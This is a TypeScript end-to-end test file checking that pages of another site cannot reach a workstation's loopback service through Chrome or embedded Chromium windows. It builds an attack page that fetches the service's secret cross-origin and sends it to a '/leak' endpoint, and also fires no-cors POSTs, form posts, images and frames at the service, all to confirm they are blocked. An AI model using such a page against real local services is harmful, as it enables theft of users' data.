// Pages of other sites cannot reach the workstation's loopback services
// through the loopback service host, in the user's Chrome (its real launch
// arguments and profile) and in the embedded browser windows under the
// Chromium host. The service, bound to the (test) workstation's 127.0.0.1,
// answers everyone with permissive CORS and a secret; a page of another site
// tries a CORS fetch (and sends home what it read), a no-cors POST, an image,
// a form POST and a frame, both as the top page and framed inside the
// service's own page (where it may reuse the service page's kept-alive
// connection). The user's own navigation and the service page's own request
// reach the service.

import { after, before, test } from 'node:test';
import assert from 'node:assert/strict';
import { spawn } from 'node:child_process';
import { once } from 'node:events';
import { mkdtemp, rm } from 'node:fs/promises';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import path from 'node:path';
import type { Client } from 'ssh2';
import { loopbackServiceHost } from '../src/core/authorization-policy.ts';
import { createGeneralBrowsers } from '../src/general-browser/general-browser.ts';
import { configureProfile, launchArguments } from '../src/kesto-browser/browser-launch.ts';
import { openWorkstationWebProxy, type WebProxyHandle } from '../src/kesto-browser/workstation-web-proxy.ts';
import { chromiumBrowserShell } from '../src/shell/chromium/browser-windows.ts';
import { chromiumFlags } from '../src/shell/chromium/shell.ts';
import { chromium, testChromeSwitches } from './support/browsers.ts';
import { eventually } from './support/session-e2e.ts';
import { connectClient, destinations, proxyCommands } from './support/web-proxy-support.ts';
import { startTestWorkstation, type TestWorkstation } from './support/workstation.ts';

const root = path.resolve(import.meta.dirname, '..');
const toolbarFile = path.join(root, 'dist/window/general-browser.html');
const secret = 'workstation-secret-7f3a';
const otherSite = 'http://pages.example.com';

interface Site {
  readonly server: Server;
  readonly port: number;
  readonly requests: string[];
}

async function startSite(handle: (url: string) => [string, string]): Promise<Site> {
  const requests: string[] = [];
  const server = createServer((request, response) => {
    const url = request.url ?? '';
    requests.push(`${request.method ?? ''} ${url}`);
    request.resume();
    const [type, body] = handle(url);
    response.writeHead(200, { 'content-type': type, 'access-control-allow-origin': '*' });
    response.end(body);
  });
  server.listen(0, '127.0.0.1');
  await once(server, 'listening');
  return { server, port: (server.address() as AddressInfo).port, requests };
}

let ws: TestWorkstation;
let client: Client;
let service: Site;
let pages: Site;
let serviceURL: string;

/** Everything a page of another site tries against the service; it reports `/done-<where>` when it is over. */
function attackPage(where: string): string {
  const target = serviceURL;
  return `<!doctype html><html><head><meta charset="utf-8"><meta name="referrer" content="no-referrer"></head><body>
<img id="image" src="${target}/image-${where}">
<iframe id="frame" src="${target}/frame-${where}"></iframe>
<iframe name="sink-${where}"></iframe>
<form id="form" method="post" action="${target}/form-${where}" target="sink-${where}"><input name="a" value="1"></form>
<script>
(async () => {
  const read = await fetch('${target}/read-${where}').then((response) => response.text()).catch((error) => 'failed: ' + error);
  await fetch('/leak?' + encodeURIComponent(read)).catch(() => {});
  await fetch('${target}/post-${where}', { method: 'POST', mode: 'no-cors', body: 'x' }).catch(() => {});
  document.getElementById('form').submit();
  await new Promise((resolve) => setTimeout(resolve, 500));
  await fetch('/done-${where}');
})();
</script></body></html>`;
}

before(async () => {
  service = await startSite((url) => {
    if (url === '/own') {
      // The service's own page: a request of its own, then a frame of another site.
      return ['text/html; charset=utf-8', `<!doctype html><body><script>
fetch('/own-fetch').then(() => { const frame = document.createElement('iframe'); frame.src = '${otherSite}/attack-framed'; document.body.append(frame); });
</script></body>`];
    }
    return ['text/plain', secret];
  });
  serviceURL = `http://${loopbackServiceHost}:${service.port}`;
  pages = await startSite((url) => {
    const where = /^\/attack-(top|framed)$/.exec(url)?.[1];
    return where === undefined ? ['text/plain', ''] : ['text/html; charset=utf-8', attackPage(where)];
  });
  ws = await startTestWorkstation({ commands: await proxyCommands() });
  client = await connectClient(ws);
  await destinations(ws, { 'pages.example.com 80': pages.port });
});

after(async () => {
  client?.end();
  await ws?.stop();
  service?.server.close();
  pages?.server.close();
});

/**
 * Waits until the other site's pages are done, then checks that only the
 * expected requests of the user's own reached the service and that the
 * other site read nothing.
 */
async function assertOnlyOwnRequests(from: { service: number; pages: number }, attacks: readonly string[], own: readonly string[]): Promise<void> {
  const seen = (): string => `service: ${service.requests.slice(from.service).join(', ')}; other site: ${pages.requests.slice(from.pages).join(', ')}`;
  for (const where of attacks) {
    await eventually(`the ${where} page of the other site is done`, () => (pages.requests.slice(from.pages).includes(`GET /done-${where}`) ? true : undefined), 60_000, 50)
      .catch((error: unknown) => assert.fail(`${String(error)} (${seen()})`));
  }
  const reached = service.requests.slice(from.service);
  assert.deepEqual(reached.filter((request) => !request.endsWith('/favicon.ico')), own, seen());
  const leaks = pages.requests.slice(from.pages).filter((request) => request.startsWith('GET /leak'));
  assert.equal(leaks.length, attacks.length, seen());
  assert.ok(leaks.every((leak) => !leak.includes(secret)), `the other site read the service: ${seen()}`);
}

test('the user\'s Chrome: the user\'s own navigation reaches the service, pages of another site do not', async () => {
  const profile = await mkdtemp(path.join(tmpdir(), 'kesto-loopback-profile-'));
  let proxy: WebProxyHandle | undefined;
  try {
    proxy = await openWorkstationWebProxy(client, 'kesto');
    configureProfile(profile, proxy.port, 'chrome');
    const from = { service: service.requests.length, pages: pages.requests.length };
    // The service's page (typed), then another site's page, one Chrome after the other.
    for (const [url, done] of [[`${serviceURL}/own`, 'framed'], [`${otherSite}/attack-top`, 'top']] as const) {
      const browser = spawn(chromium, [...testChromeSwitches, ...launchArguments(profile, proxy.port, url, 'chrome')], { stdio: 'ignore' });
      try {
        await eventually(`the ${done} page`, () => (pages.requests.slice(from.pages).includes(`GET /done-${done}`) ? true : undefined), 60_000, 50)
          .catch(() => undefined);
      } finally {
        if (browser.exitCode === null && browser.signalCode === null) {
          const gone = once(browser, 'exit');
          browser.kill('SIGKILL');
          await gone;
        }
      }
    }
    await assertOnlyOwnRequests(from, ['top', 'framed'], ['GET /own', 'GET /own-fetch']);
  } finally {
    proxy?.close();
    await rm(profile, { recursive: true, force: true });
  }
});

test('the embedded windows under the Chromium host: a page of another site reaches nothing', async () => {
  // A tab of the embedded window opens public addresses only; the service is
  // reached by the other site's requests or not at all.
  const shell = chromiumBrowserShell({ executablePath: () => chromium, headless: true, args: [...chromiumFlags, '--no-sandbox'] });
  const browsers = createGeneralBrowsers({ shell, toolbarFile, openProxy: openWorkstationWebProxy });
  try {
    const from = { service: service.requests.length, pages: pages.requests.length };
    await browsers.openGeneralBrowser(client, () => true, { mode: 'kesto', id: ws.id, url: `${otherSite}/attack-top` });
    await assertOnlyOwnRequests(from, ['top'], []);
  } finally {
    browsers.closeGeneralBrowser();
    await shell.close();
  }
});
